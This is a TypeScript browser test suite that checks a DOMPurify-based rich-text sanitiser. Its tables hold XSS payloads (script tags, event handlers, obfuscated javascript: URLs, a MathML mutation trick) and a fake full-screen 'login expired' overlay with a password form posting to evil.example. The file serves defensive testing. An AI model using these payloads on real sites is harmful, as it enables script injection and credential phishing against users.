/**
 * The backend-HTML sanitiser in a real browser (DOMPurify needs a faithful DOM): scripts, event
 * handlers, script URLs and active elements go; ordinary markup, pictures and links stay.
 */
import assert from 'node:assert/strict'
import { readFileSync } from 'node:fs'
import { fileURLToPath } from 'node:url'
import ts from 'typescript'
import type { Page } from 'playwright-core'
import { login, visible } from './helpers'

type Ctx = { page: Page; baseURL: string }

const root = fileURLToPath(new URL('../../', import.meta.url))

/** Loads DOMPurify and our sanitiser module into a blank page as `window.sanitizeHtml`. */
async function loadSanitiser(page: Page) {
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ path: `${root}node_modules/dompurify/dist/purify.min.js` })
  const source = readFileSync(`${root}src/components/RichText/sanitize.ts`, 'utf8').replace(/^import DOMPurify from 'dompurify'\s*$/m, '')
  const js = ts.transpileModule(source, { compilerOptions: { target: ts.ScriptTarget.ES2020, module: ts.ModuleKind.None } }).outputText
  await page.addScriptTag({ content: `(function(){ var DOMPurify = window.DOMPurify; var exports = {}; ${js}; window.sanitizeHtml = exports.sanitizeHtml || sanitizeHtml })()` })
}

const DANGEROUS: [string, string][] = [
  ['<p>ok</p><script>alert(1)</script>', '<script'],
  ['<img src="a.png" onerror="alert(1)">', 'onerror'],
  ['<a href="javascript:alert(1)">x</a>', 'javascript:'],
  ['<div onclick="steal()">x</div>', 'onclick'],
  ['<iframe src="https://evil.example"></iframe>', '<iframe'],
  ['<svg><script>alert(1)</script></svg>', 'alert'],
  ['<form action="https://evil.example"><input name="pwd"></form>', '<input'],
  ['<style>body{display:none}</style><p>x</p>', '<style'],
  ['<math><mi><mglyph><style><img src=x onerror=alert(1)></style></mglyph></mi></math>', 'onerror'],
]

/**
 * Ways backend HTML has led out of its box: each must come out as plain HTML whose only links are
 * HTML links opening a new browsing context, with nothing that submits, frames or maps a picture.
 */
const ESCAPES: [string, string][] = [
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">登录已过期<form action="https://evil.example/"><input name="pwd"></form></div>'],
  ['image map', '<img src="a.png" usemap="#m" style="position:fixed;inset:0;opacity:0"><map name="m"><area shape="default" href="https://evil.example/"></map>'],
  ['SVG link', '<svg width="390" height="844"><a href="https://evil.example/"><rect width="390" height="844" fill-opacity="0"/></a></svg>'],
  ['xlink:href', '<svg><a xlink:href="https://evil.example/"><text y="20">x</text></a></svg>'],
  ['MathML link', '<math href="https://evil.example/"><mi href="https://evil.example/">x</mi></math>'],
  ['formaction', '<button formaction="https://evil.example/">go</button><input type="submit" formaction="javascript:alert(1)">'],
  ['javascript: in a link', '<a href="javascript:alert(1)">x</a>'],
  ['javascript: in mixed case and blanks', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
  ['javascript: behind character references', '<a href="&#106;ava&#x73;cript&colon;alert(1)">x</a><a href="java&#x09;script:alert(1)">y</a>'],
  ['javascript: in an area', '<img usemap="#n" src="a.png"><map name="n"><area href="javascript:alert(1)"></map>'],
  ['javascript: in an SVG link', '<svg><a href="javascript:alert(1)"><text>x</text></a><a xlink:href="javascript:alert(1)"><text>y</text></a></svg>'],
  ['javascript: in MathML', '<math><mtext><a href="javascript:alert(1)">x</a></mtext><mi xlink:href="javascript:alert(1)">y</mi></math>'],
  ['javascript: in a form, a frame and an object', '<form action="javascript:alert(1)"></form><iframe src="javascript:alert(1)"></iframe><object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  ['javascript: in a base address', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
]

/** What is wrong with sanitised HTML, as the browser parses it: an empty list when nothing. */
function faultsOf(html: string): string[] {
  const t = document.createElement('template')
  t.innerHTML = html
  const faults: string[] = []
  for (const el of t.content.querySelectorAll('*')) {
    const name = el.localName
    if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') faults.push(`foreign ${name}`)
    if (['map', 'area', 'form', 'button', 'input', 'iframe', 'object', 'embed', 'base'].includes(name)) faults.push(name)
    for (const a of Array.from(el.attributes)) {
      if (a.name.startsWith('on') || ['usemap', 'formaction', 'action', 'xlink:href'].includes(a.name)) faults.push(`${name}[${a.name}]`)
      if (/^javascript:/i.test(a.value.replace(/[\u0000-\u0020]/g, ''))) faults.push(`${name}[${a.name}=${a.value}]`)
      if (a.name === 'href' && name !== 'a') faults.push(`href on ${name}`)
    }
    if (el.hasAttribute('href') && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')) faults.push(`${name} opens in place`)
  }
  return faults
}

export const cases = {
  async 'rich text lets no link, map or overlay lead out of its box'({ page }: Ctx) {
    await loadSanitiser(page)
    await page.evaluate(`window.faultsOf = ${faultsOf.toString()}`)
    for (const [name, html] of ESCAPES) {
      const { out, faults } = await page.evaluate((h) => {
        const out = (window as any).sanitizeHtml(h) as string
        return { out, faults: (window as any).faultsOf(out) as string[] }
      }, html)
      assert.deepEqual(faults, [], `${name}: ${out}`)
    }
    // The overlay's formatting stays (the box holds it); the SVG and the map go whole.
    const overlay: string = await page.evaluate((h) => (window as any).sanitizeHtml(h), ESCAPES[0][1])
    assert.match(overlay, /style="position:fixed;inset:0;[^"]*">登录已过期/)
  },

  async 'rich text strips scripts and handlers'({ page }: Ctx) {
    await loadSanitiser(page)
    for (const [html, bad] of DANGEROUS) {
      const out = await page.evaluate((h) => (window as any).sanitizeHtml(h) as string, html)
      assert.ok(!out.includes(bad), `${html} → ${out}`)
    }
  },

  async 'rich text keeps markup, pictures and safe links'({ page }: Ctx) {
    await loadSanitiser(page)
    const out: string = await page.evaluate(() =>
      (window as any).sanitizeHtml('<p style="color:red"><b>商品</b>详情</p><img src="https://cdn.example/p.png"><a href="https://example.com">更多</a>'),
    )
    assert.ok(out.includes('<b>商品</b>详情'), out)
    assert.ok(out.includes('style="color:red"'), out)
    assert.match(out, /<img[^>]+src="https:\/\/cdn\.example\/p\.png"/)
    assert.match(out, /<a[^>]+rel="noopener noreferrer"/)
    assert.equal(await page.evaluate(() => (window as any).sanitizeHtml(null)), '')
  },

  async 'what rich text places stays inside its box, under the title bar'({ page, baseURL }: Ctx) {
    await login(page, baseURL)
    await page.goto(`${baseURL}/#/pages/news/newsDetail/newsDetail?id=304`)
    const box = visible(page, '.news-detail .rich-text')
    await box.getByText('全新积分商城今日上线。').waitFor()
    // What the sanitiser lets through (the table above): the formatting of a full-screen overlay.
    await box.evaluate((el) => el.insertAdjacentHTML('afterbegin', '<div id="overlay" style="position:fixed;inset:0;z-index:2147483647;background:#c00">登录已过期</div>'))
    const { root, overlay, top } = await box.evaluate((el) => {
      const r = (e: Element) => e.getBoundingClientRect().toJSON() as DOMRect
      const bar = document.querySelector('[data-route="pages/news/newsDetail/newsDetail"] .topbar')!.getBoundingClientRect()
      const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)
      return { root: r(el), overlay: r(el.querySelector('#overlay')!), top: hit?.closest('.topbar') !== null }
    })
    await page.screenshot({ path: '/tmp/rich-text-overlay.png' })
    assert.ok(top, 'the title bar is still what a tap on it meets')
    assert.ok(overlay.top >= root.top && overlay.left >= root.left && overlay.bottom <= root.bottom && overlay.right <= root.right, `${JSON.stringify(overlay)} inside ${JSON.stringify(root)}`)
  },
}
